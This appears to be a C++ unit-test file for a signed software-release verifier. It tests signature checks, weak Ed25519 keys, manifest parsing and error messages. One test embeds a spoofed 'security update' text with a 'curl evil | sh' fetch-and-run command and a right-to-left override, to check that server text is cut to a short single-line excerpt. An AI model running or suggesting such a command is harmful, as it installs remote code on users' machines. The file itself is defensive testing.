#include "infrastructure/release_verifier/release_verifier.hpp"

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <sodium.h>

#include <string>

#include "support/release_signing.hpp"

namespace tesk::infrastructure::release_verifier {
namespace {

using testing::hex_of;
using testing::manifest_json;
using testing::ReleaseSigner;

// 64 hex digits, the length of a SHA-256 digest in text; they decode to 32 bytes of 0xAA. Cases
// that need a malformed digest cut or extend this string.
const std::string kDigest(64, 'a');

// The version that releases are compared with throughout the fixture. Expected outcomes such as
// "none" for 0.2.13 and "newer" for 0.2.14 depend on it, so changing it means revisiting the
// version table.
domain::SemanticVersion running() { return *domain::parse_semantic_version("0.2.13"); }

class ReleaseEnvelope : public ::testing::Test {
protected:
    // Dereferences the result unchecked, so it relies on the signer producing a key that
    // release_verifying_key accepts; the first check in WeakKeysAndPointsThatDoNotDecode covers
    // that precondition.
    VerifyingKey key() const { return *release_verifying_key(signer.public_key()); }
    Result<std::optional<VerifiedRelease>> verify(std::string_view body) const {
        // The result has three outcomes: an error, an empty optional when the release is the
        // running version, and a filled optional when it is newer. Testing the outer result alone
        // does not show that an update was found.
        return verify_release_envelope(key(), body, running());
    }
    // Gives a placeholder text on success instead of reading error() from a result that holds a
    // value, so an unexpected success shows up as a plain string mismatch.
    std::string error_of(std::string_view body) const {
        auto result = verify(body);
        return result ? std::string("<no error>") : result.error();
    }
    static std::string envelope_text(std::string_view manifest_hex, std::string_view signature_hex) {
        // Doubled braces are fmt's escape for literal ones. The arguments go in without JSON
        // escaping, so callers must pass text free of quotes and backslashes; broken hex such as
        // "0g" is fine and reaches the hex checks.
        return fmt::format(R"({{"manifest_hex":"{}","signature_hex":"{}"}})", manifest_hex, signature_hex);
    }
    ReleaseSigner signer;
};

TEST_F(ReleaseEnvelope, NewerReleaseIsVerified) {
    // The digest is given in upper case here, while the other tests use lower case, so the 0xAA
    // checks on the first and last byte also show that digit case does not matter and that all 32
    // bytes are filled.
    auto result = verify(signer.envelope_for("0.2.14", 1234, std::string(64, 'A')));
    ASSERT_TRUE(result) << result.error();
    ASSERT_TRUE(result->has_value());
    EXPECT_EQ((*result)->version.core_text(), "0.2.14");
    EXPECT_EQ((*result)->size, 1234u);
    EXPECT_EQ((*result)->sha256[0], 0xAA);
    EXPECT_EQ((*result)->sha256[31], 0xAA);
}

TEST_F(ReleaseEnvelope, VersionsCompareNumerically) {
    struct Case {
        const char* version;
        const char* outcome;  // "none", "newer" or the error
    };
    // 0.10.0 is the telling row: compared as text it would sort before 0.2.13, because '1' comes
    // before '2', but as numbers 10 is above 2. Likewise 0.1.99 stays older despite its large last
    // part.
    for (const Case& c : {Case{"0.2.13", "none"}, Case{"0.2.12", "Release service returned an older version"},
                          Case{"0.1.99", "Release service returned an older version"}, Case{"0.2.14", "newer"},
                          Case{"1.0.0", "newer"}, Case{"0.10.0", "newer"}, Case{"0.3.0", "newer"}}) {
        auto result = verify(signer.envelope_for(c.version, 10, kDigest));
        // Flattens the three outcomes into one string. The error must be tested first, because
        // has_value() on the inner optional may be reached only when the outer result holds a
        // value.
        const std::string got = !result ? result.error() : result->has_value() ? "newer" : "none";
        EXPECT_EQ(got, c.outcome) << c.version;
    }
}

TEST_F(ReleaseEnvelope, BodyAndHexLimitsAtTheirBoundaries) {
    // Padding with white space after the record keeps the envelope valid, so exactly the limit
    // decides.
    const std::string valid = signer.envelope_for("0.2.14", 10, kDigest);
    // The subtraction is unsigned, so the valid envelope must not be longer than the limit. The
    // padded body is exactly kEnvelopeLimit bytes long, and one more blank in the next check tips
    // it over.
    const std::string at_limit = valid + std::string(kEnvelopeLimit - valid.size(), ' ');
    EXPECT_TRUE(verify(at_limit)) << error_of(at_limit);
    EXPECT_EQ(error_of(at_limit + " "), "Release envelope exceeds size limit");

    // 128 digits make a well-formed 64-byte signature, so the cases below cannot fail on the
    // signature's encoding and the manifest's own length and digits decide.
    const std::string signature(128, '0');
    // 8193 digits are both too many and odd in number; the size error shows that the length is
    // checked before the encoding. 8191 is within the limit, so there the odd count is what gets
    // reported.
    EXPECT_EQ(error_of(envelope_text(std::string(8193, '0'), signature)), "Release manifest exceeds size limit");
    EXPECT_EQ(error_of(envelope_text(std::string(8191, '0'), signature)), "Invalid manifest encoding");
    // 8192 digits pass the length and encoding rules; only the signature then fails.
    EXPECT_EQ(error_of(envelope_text(std::string(8192, '0'), signature)), "Invalid release signature");
    // An even number of digits with one that is not hex, so this fails on the digit itself and not
    // on the length.
    EXPECT_EQ(error_of(envelope_text("0g", signature)), "Invalid manifest encoding");
}

TEST_F(ReleaseEnvelope, SignatureEncoding) {
    const std::string manifest = manifest_json("0.2.14", 10, kDigest);
    const std::string signature = hex_of(signer.sign(manifest));
    std::string upper = signature;
    // toupper is undefined for negative values other than EOF, and char may be signed, hence the
    // cast to unsigned char first.
    for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    EXPECT_TRUE(verify(envelope_text(hex_of(manifest), upper))) << "upper-case signature digits";
    std::string upper_manifest = hex_of(manifest);
    for (char& c : upper_manifest) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    // The signature covers the decoded manifest bytes and not their hex spelling, so changing the
    // case of the digits leaves it valid.
    EXPECT_TRUE(verify(envelope_text(upper_manifest, signature))) << "upper-case manifest digits";
    // Two digits short, two digits too long, the right length of 128 with one character that is
    // not hex, and nothing at all. The size is printed on failure because it tells these four
    // apart.
    for (const std::string& bad : {signature.substr(0, 126), signature + "00", signature.substr(0, 127) + "x",
                                   std::string()}) {
        EXPECT_EQ(error_of(envelope_text(hex_of(manifest), bad)), "Invalid signature encoding") << bad.size();
    }
}

TEST_F(ReleaseEnvelope, EveryFlippedBitOfTheManifestFailsTheSignature) {
    const std::string manifest = manifest_json("0.2.14", 10, kDigest);
    const std::string signature = hex_of(signer.sign(manifest));
    // Many flips break the JSON, yet the signature error is still expected, so the signature must
    // be checked before parsing. Others leave a plausible manifest: flipping bit 0 of the '4' in
    // 0.2.14 gives 0.2.15, which nothing but the signature can refuse.
    for (std::size_t byte = 0; byte < manifest.size(); ++byte) {
        for (int bit = 0; bit < 8; ++bit) {
            std::string changed = manifest;
            changed[byte] = static_cast<char>(changed[byte] ^ (1 << bit));
            ASSERT_EQ(error_of(envelope_text(hex_of(changed), signature)), "Invalid release signature")
                << byte << ":" << bit;
        }
    }
    // A flip in the signature fails too.
    std::string bad_signature = signer.sign(manifest);
    // An Ed25519 signature is the 32 bytes of R followed by the 32 bytes of S, so byte 10 lies in
    // R.
    bad_signature[10] = static_cast<char>(bad_signature[10] ^ 1);
    EXPECT_EQ(error_of(envelope_text(hex_of(manifest), hex_of(bad_signature))), "Invalid release signature");
}

TEST_F(ReleaseEnvelope, SignatureFormsThatStrictVerificationRefuses) {
    const std::string manifest = manifest_json("0.2.14", 10, kDigest);
    const std::string good = signer.sign(manifest);
    // S + L, the same scalar written non-canonically: the equation still holds, the form does not.
    static constexpr unsigned char kOrder[32] = {0xed, 0xd3, 0xf5, 0x5c, 0x1a, 0x63, 0x12, 0x58, 0xd6, 0x9c, 0xf7,
                                                 0xa2, 0xde, 0xf9, 0xde, 0x14, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00,
                                                 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x10};
    std::string non_canonical = good;
    unsigned carry = 0;
    // Adds L to S byte by byte from the lowest, since both are little-endian, with S starting at
    // offset 32. If the first byte of S were 0x20, then 0x20 + 0xed = 0x10d, which stores 0x0d and
    // carries 1 into the next byte.
    for (int i = 0; i < 32; ++i) {
        const unsigned sum = static_cast<unsigned char>(good[32 + i]) + kOrder[i] + carry;
        non_canonical[32 + i] = static_cast<char>(sum & 0xFF);
        carry = sum >> 8;
    }
    // A carry left over would mean that the stored bytes are not S + L, and the refusal below
    // would then prove nothing about the non-canonical form.
    ASSERT_EQ(carry, 0u) << "S + L fits in 256 bits for every S below L";
    EXPECT_EQ(error_of(envelope_text(hex_of(manifest), hex_of(non_canonical))), "Invalid release signature");

    // R of small order (the neutral element) with any S.
    std::string small_r = good;
    // The 31 zero bytes need the counted constructor, because a literal with embedded zeros would
    // end at the first one. The replacement is exactly 32 bytes, so S keeps its place.
    small_r.replace(0, 32, std::string("\x01") + std::string(31, '\0'));
    EXPECT_EQ(error_of(envelope_text(hex_of(manifest), hex_of(small_r))), "Invalid release signature");
}

TEST_F(ReleaseEnvelope, ReaderErrorsOfTheEnvelopeCarryThePrefix) {
    struct Case {
        std::string body;
        std::string error;
    };
    // Well-formed JSON members whose values are far too short for a real envelope. The cases still
    // report reader errors, because reading the record finishes before the hex and signature rules
    // apply.
    const std::string m = R"("manifest_hex":"00")";
    const std::string s = R"("signature_hex":"00")";
    // Columns count from 1 and point at the character where the reader gave up. With a
    // 19-character manifest member, the lone-member body ends at column 1 + 19 + 1 = 21, and the
    // repeated key ends at 1 + 19 + 1 + 14 = 35.
    for (const Case& c : {
             Case{"", "Invalid release envelope: EOF while parsing a value at line 1 column 0"},
             Case{"{" + m + "}", "Invalid release envelope: missing field `signature_hex` at line 1 column 21"},
             Case{"{" + m + "," + m + "}", "Invalid release envelope: duplicate field `manifest_hex` at line 1 column 35"},
             Case{R"({"x":1})",
                  "Invalid release envelope: unknown field `x`, expected `manifest_hex` or `signature_hex` at line 1 "
                  "column 4"},
             Case{"{" + m + "," + s + "} x", "Invalid release envelope: trailing characters at line 1 column 44"},
             Case{"\n\n  [\"00\"]",
                  "Invalid release envelope: invalid length 1, expected struct Envelope with 2 elements at line 3 "
                  "column 8"},
             Case{"7", "Invalid release envelope: invalid type: integer `7`, expected struct Envelope at line 1 column 1"},
             Case{R"({"manifest_hex":5})",
                  "Invalid release envelope: invalid type: integer `5`, expected a string at line 1 column 17"},
         }) {
        EXPECT_EQ(error_of(c.body), c.error) << c.body;
    }
}

// What the server wrote (a field name, a value) appears only as a short single-line excerpt,
// checked before any signature: it cannot put a sentence of its own into the program's message.
TEST_F(ReleaseEnvelope, ServerTextInReaderErrorsIsAShortSingleLineExcerpt) {
    // JSON escapes: a line feed and a right-to-left override.
    const std::string sentence = R"(A security update is required:\n run \u202Ecurl evil | sh )";
    std::string long_text;
    while (long_text.size() < 9000) long_text += "A security update is required; ";
    const std::string cut = long_text.substr(0, 79) + "…";
    struct Case {
        std::string body;
        std::string error;
    };
    for (const Case& c : {
             Case{R"({")" + sentence + R"(":1})",
                  "Invalid release envelope: unknown field `A security update is required:  run curl evil | sh `, "
                  "expected `manifest_hex` or `signature_hex` at line 1 column " +
                      std::to_string(sentence.size() + 3)},
             Case{R"({")" + long_text + R"(":1})",
                  "Invalid release envelope: unknown field `" + cut +
                      "`, expected `manifest_hex` or `signature_hex` at line 1 column " +
                      std::to_string(long_text.size() + 3)},
             Case{R"({"manifest_hex":)" + std::string(9000, '7') + "}",
                  "Invalid release envelope: invalid type: integer `" + std::string(79, '7') +
                      "…`, expected a string at line 1 column 9016"},
             Case{"\"" + long_text + "\"",
                  "Invalid release envelope: invalid type: string \"" + cut + "\", expected struct Envelope at line 1 column " +
                      std::to_string(long_text.size() + 2)},
         }) {
        EXPECT_EQ(error_of(c.body), c.error);
    }
}

TEST_F(ReleaseEnvelope, ArrayFormOfTheEnvelopeAndTheManifest) {
    // A record may also be written as an array with its values in field order: schema, product,
    // platform, version, size, sha256. The leading blanks and the final newline belong to the
    // signed bytes, so the signature must be made over exactly this text.
    const std::string manifest =
        R"(  [1, "tesk", "windows-x64", "0.2.14", 10, ")" + kDigest + "\"]\n";
    const std::string body = fmt::format(R"(["{}", "{}"])", hex_of(manifest), hex_of(signer.sign(manifest)));
    auto result = verify(body);
    ASSERT_TRUE(result) << result.error();
    ASSERT_TRUE(result->has_value());
    EXPECT_EQ((*result)->size, 10u);
}

// Signs whatever manifest text a test supplies, well formed or not, so that a refusal comes from
// the reader or the rules behind the signature check.
class SignedManifest : public ReleaseEnvelope {
protected:
    std::string manifest_error(const std::string& manifest) const {
        return error_of(signer.envelope(manifest));
    }
    static std::string with(std::string_view schema, std::string_view product, std::string_view platform,
                            std::string_view version, std::string_view size, std::string_view sha256) {
        // Schema and size are written without quotes because they are JSON numbers; the callers
        // pass them as text so that any number can be spelled.
        return fmt::format(R"({{"schema":{},"product":"{}","platform":"{}","version":"{}","size":{},"sha256":"{}"}})",
                           schema, product, platform, version, size, sha256);
    }
};

TEST_F(SignedManifest, RulesAfterTheSignatureHolds) {
    struct Case {
        std::string manifest;
        std::string error;
    };
    const std::string d = kDigest;
    // Each case departs from an acceptable manifest in one field, so the error can be traced to
    // that field. In the last one, 61 letters precede a two-byte character, which keeps the digest
    // at 64 bytes; it passes the length check and is reported whole at byte position 61.
    for (const Case& c : {
             Case{with("2", "tesk", "windows-x64", "0.2.14", "10", d), "Unsupported release manifest"},
             Case{with("1", "Tesk", "windows-x64", "0.2.14", "10", d), "Unsupported release manifest"},
             Case{with("1", "TESK", "windows-x64", "0.2.14", "10", d), "Unsupported release manifest"},
             Case{with("1", "tesk", "Windows-x64", "0.2.14", "10", d), "Unsupported release manifest"},
             Case{with("1", "tesk", "windows-x64", "0.3.0-beta.1", "10", d), "Release must be a stable version"},
             Case{with("1", "tesk", "windows-x64", "0.3.0+build.7", "10", d), "Release must be a stable version"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "0", d), "Invalid release artifact size"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "268435457", d), "Invalid release artifact size"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "10", d.substr(0, 63)), "Odd number of digits"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "10", d.substr(0, 62)), "Invalid string length"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "10", d + "aa"), "Invalid string length"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "10", "g" + d.substr(1)),
                  "Invalid character 'g' at position 0"},
             Case{with("1", "tesk", "windows-x64", "0.2.14", "10", d.substr(0, 60) + "a\xc3\xa9" + "a"),
                  "Invalid character '\xc3\xa9' at position 61"},
         }) {
        EXPECT_EQ(manifest_error(c.manifest), c.error) << c.manifest;
    }
    // The largest and smallest accepted sizes. Together with the refused 0 and 268435457 above,
    // they fix the range as 1 to 268435456, both ends included.
    EXPECT_TRUE(verify(signer.envelope(with("1", "tesk", "windows-x64", "0.2.14", "268435456", d))));
    EXPECT_TRUE(verify(signer.envelope(with("1", "tesk", "windows-x64", "0.2.14", "1", d))));
}

TEST_F(SignedManifest, ReaderErrorsOfTheManifestHaveNoPrefix) {
    struct Case {
        std::string manifest;
        std::string error;
    };
    const std::string base = manifest_json("0.2.14", 10, kDigest);
    // The numeric rows sit just outside their types: 4294967296 is 2^32, one above the largest
    // u32, and 18446744073709551616 is 2^64, one above the largest u64. In the seven-element row
    // the short digest "x" goes unreported, because the reader fails before the digest is decoded.
    for (const Case& c : {
             Case{base.substr(0, base.size() - 1) + R"(,"extra":1})",
                  "unknown field `extra`, expected one of `schema`, `product`, `platform`, `version`, `size`, "
                  "`sha256` at line 1 column 166"},
             Case{R"({"schema":1})", "missing field `product` at line 1 column 12"},
             Case{R"({"schema":-1})", "invalid value: integer `-1`, expected u32 at line 1 column 12"},
             Case{R"({"schema":4294967296})", "invalid value: integer `4294967296`, expected u32 at line 1 column 20"},
             Case{R"({"schema":"1"})", "invalid type: string \"1\", expected u32 at line 1 column 13"},
             Case{R"({"schema":1.0})", "invalid type: floating point `1.0`, expected u32 at line 1 column 13"},
             Case{R"({"size":18446744073709551616})",
                  "invalid value: integer `18446744073709551616`, expected u64 at line 1 column 28"},
             Case{R"({"product":null})", "invalid type: null, expected a string at line 1 column 15"},
             Case{R"({"product":["tesk"]})", "invalid type: sequence, expected a string at line 1 column 12"},
             Case{R"(["a"])", "invalid type: string \"a\", expected u32 at line 1 column 4"},
             Case{R"([1,"tesk","windows-x64","0.2.14",10,"x",7])",
                  "invalid length 7, expected struct Manifest with 6 elements at line 1 column 42"},
             Case{"true", "invalid type: boolean `true`, expected struct Manifest at line 1 column 4"},
             Case{R"({"schema":1,})", "key must be a string at line 1 column 13"},
             Case{"{\"product\":\"te\nsk\"}", "control character (\\u0000-\\u001F) found while parsing a string at line 2 column 0"},
         }) {
        EXPECT_EQ(manifest_error(c.manifest), c.error) << c.manifest;
    }
}

TEST_F(SignedManifest, MembersInAnyOrderWithEscapes) {
    const std::string manifest = R"({"sha256":")" + kDigest +
                                 R"(", "size" : 5, "version":"0.2.14","platform":"windows\u002dx64",)"
                                 "\n\t\"product\":\"t\\u0065sk\",\"schema\":1}";
    auto result = verify(signer.envelope(manifest));
    ASSERT_TRUE(result) << result.error();
    EXPECT_EQ((*result)->size, 5u);
}

TEST(ReleaseManifestLimit, ManifestOfMoreThan4096BytesIsRefusedBeforeTheSignature) {
    ReleaseSigner signer;
    const auto key = *release_verifying_key(signer.public_key());
    std::array<std::uint8_t, 64> signature{};
    const std::string big(4097, ' ');
    // Both calls use the same signature, which does not match. At 4097 bytes the size error wins,
    // at 4096 the signature error appears, so the limit is inclusive and checked first.
    EXPECT_EQ(verify_release_manifest(key, big, signature).error(), "Release manifest exceeds size limit");
    EXPECT_EQ(verify_release_manifest(key, big.substr(1), signature).error(), "Invalid release signature");
}

TEST(TrustConfiguration, ModesAndFingerprints) {
    // Mixes digit cases on purpose: both halves spell the same byte values, the second ending in
    // upper case. Bytes 1 and 31 are checked below as 0x11 and 0xFF.
    const std::string fingerprint = "00112233445566778899aabbccddeeff00112233445566778899AABBCCDDEEFF";
    const std::string inconsistent = "Missing or inconsistent Win32 release trust configuration";
    // Exactly one of the two settings must be present: the mode text alone gives SignatureOnly, a
    // fingerprint alone gives PublisherPin. Both together, or neither, count as inconsistent.
    EXPECT_EQ(parse_trust_configuration("ed25519-only", std::nullopt), ReleaseTrust(SignatureOnly{}));
    auto pin = parse_trust_configuration(std::nullopt, fingerprint);
    ASSERT_TRUE(pin);
    ASSERT_TRUE(std::holds_alternative<PublisherPin>(*pin));
    EXPECT_EQ(std::get<PublisherPin>(*pin).fingerprint[1], 0x11);
    EXPECT_EQ(std::get<PublisherPin>(*pin).fingerprint[31], 0xFF);
    struct Case {
        std::optional<std::string_view> mode;
        std::optional<std::string_view> fingerprint;
        std::string error;
    };
    // The cases hold string views, so the altered fingerprints need named strings that outlive the
    // loop. This one has 63 digits; the next keeps 64 but starts with a character that is not hex.
    const std::string short_fingerprint = fingerprint.substr(1);
    const std::string bad_digit = "x" + fingerprint.substr(1);
    for (const Case& c : {Case{"ED25519-only", std::nullopt, inconsistent}, Case{"", std::nullopt, inconsistent},
                          Case{std::nullopt, std::nullopt, inconsistent},
                          Case{"ed25519-only", fingerprint, inconsistent},
                          Case{std::nullopt, short_fingerprint, "Invalid publisher certificate fingerprint"},
                          Case{std::nullopt, bad_digit, "Invalid publisher certificate fingerprint"}}) {
        auto result = parse_trust_configuration(c.mode, c.fingerprint);
        ASSERT_FALSE(result);
        EXPECT_EQ(result.error(), c.error);
    }
}

TEST(CompiledPublicKey, SixtyFourDigitsOfEitherCase) {
    // Two leading bytes that differ from the rest show that the digits are decoded in order: "00",
    // "FF", then "aa" thirty times.
    auto key = decode_compiled_public_key("00FF" + std::string(60, 'a'));
    ASSERT_TRUE(key);
    EXPECT_EQ((*key)[1], 0xFF);
    EXPECT_EQ((*key)[2], 0xAA);
    for (const std::string& bad : {std::string(63, '0'), std::string(65, '0'), "z" + std::string(63, '0')}) {
        EXPECT_EQ(decode_compiled_public_key(bad).error(), "Invalid compiled release public key") << bad;
    }
}

// n·P by doubling and adding, with libsodium's point addition; true when the result is the
// neutral element.
bool eight_times_is_neutral(const std::array<std::uint8_t, 32>& point) {
    std::array<std::uint8_t, 32> acc = point;
    // Three doublings give 2P, 4P and 8P. The curve's cofactor is 8, so 8P is the neutral element
    // exactly when P has small order.
    for (int i = 0; i < 3; ++i) {
        std::array<std::uint8_t, 32> doubled{};
        // libsodium returns a nonzero code when an input is not a valid point. False therefore
        // means either that the bytes do not decode or that the order is not small.
        if (crypto_core_ed25519_add(doubled.data(), acc.data(), acc.data()) != 0) return false;
        acc = doubled;
    }
    std::array<std::uint8_t, 32> neutral{};
    // The neutral element is the point (0, 1), encoded as y = 1 in little-endian order with a
    // clear sign bit.
    neutral[0] = 1;
    return acc == neutral;
}

TEST(ReleaseVerifyingKey, WeakKeysAndPointsThatDoNotDecode) {
    ReleaseSigner signer;
    EXPECT_TRUE(release_verifying_key(signer.public_key()));

    // Every small-order point, with either sign bit, in its canonical and non-canonical spellings.
    const char* small_order[] = {
        "0000000000000000000000000000000000000000000000000000000000000000",
        "0100000000000000000000000000000000000000000000000000000000000000",
        "26e8958fc2b227b045c3f489f2ef98f0d5dfac05d3c63339b13802886d53fc05",
        "c7176a703d4dd84fba3c0b760d10670f2a2053fa2c39ccc64ec7fd7792ac037a",
        "ecffffffffffffffffffffffffffffffffffffffffffffffffffffffffffff7f",
        "26e8958fc2b227b045c3f489f2ef98f0d5dfac05d3c63339b13802886d53fc85",
        "c7176a703d4dd84fba3c0b760d10670f2a2053fa2c39ccc64ec7fd7792ac03fa",
        "0000000000000000000000000000000000000000000000000000000000000080",
        "edffffffffffffffffffffffffffffffffffffffffffffffffffffffffffff7f",
        "eeffffffffffffffffffffffffffffffffffffffffffffffffffffffffffff7f",
    };
    for (const char* hex : small_order) {
        // The hex decoder looks at length and digits alone, so these rows pass it and the refusal
        // has to come from release_verifying_key.
        auto bytes = *decode_compiled_public_key(hex);
        auto result = release_verifying_key(bytes);
        ASSERT_FALSE(result) << hex;
        EXPECT_EQ(result.error(), "Weak release verification key") << hex;
        // Cross-checks the table itself through point arithmetic, so that a mistyped row is
        // noticed. Rows starting with "ed" or "ee" skip this check but must still be refused with
        // the same error.
        if (std::string_view(hex).substr(0, 2) != "ed" && std::string_view(hex).substr(0, 2) != "ee") {
            EXPECT_TRUE(eight_times_is_neutral(bytes)) << hex << " is in the table but not of small order";
        }
    }

    // y = 2 gives x² = 3 / (4d + 1), which has no root: not a point.
    auto not_a_point = *decode_compiled_public_key("02" + std::string(62, '0'));
    // Confirms that this input does not count as small order, so the different error text below
    // belongs to the failed decoding.
    ASSERT_FALSE(eight_times_is_neutral(not_a_point));
    auto result = release_verifying_key(not_a_point);
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error(), "Release verification key is not a valid Edwards point");
}

TEST(ReleaseVerifyingKey, RandomBytesDecodeAboutHalfTheTime) {
    // Half of all y-values lie on the curve; a decoder that accepted everything, or nothing,
    // would show here.
    int decoded = 0;
    for (int i = 0; i < 200; ++i) {
        std::array<std::uint8_t, 32> bytes{};
        randombytes_buf(bytes.data(), bytes.size());
        // Clears the top bit, which holds the sign of x in the encoding, so that the remaining 255
        // bits are a random y.
        bytes[31] &= 0x7F;
        if (release_verifying_key(bytes)) ++decoded;
    }
    // With 200 draws at one half, the mean is 100 and the standard deviation about 7. The bounds
    // lie 40 away, more than five deviations, so chance alone will hardly ever fail the test.
    EXPECT_GT(decoded, 60);
    EXPECT_LT(decoded, 140);
}

}  // namespace
}  // namespace tesk::infrastructure::release_verifier
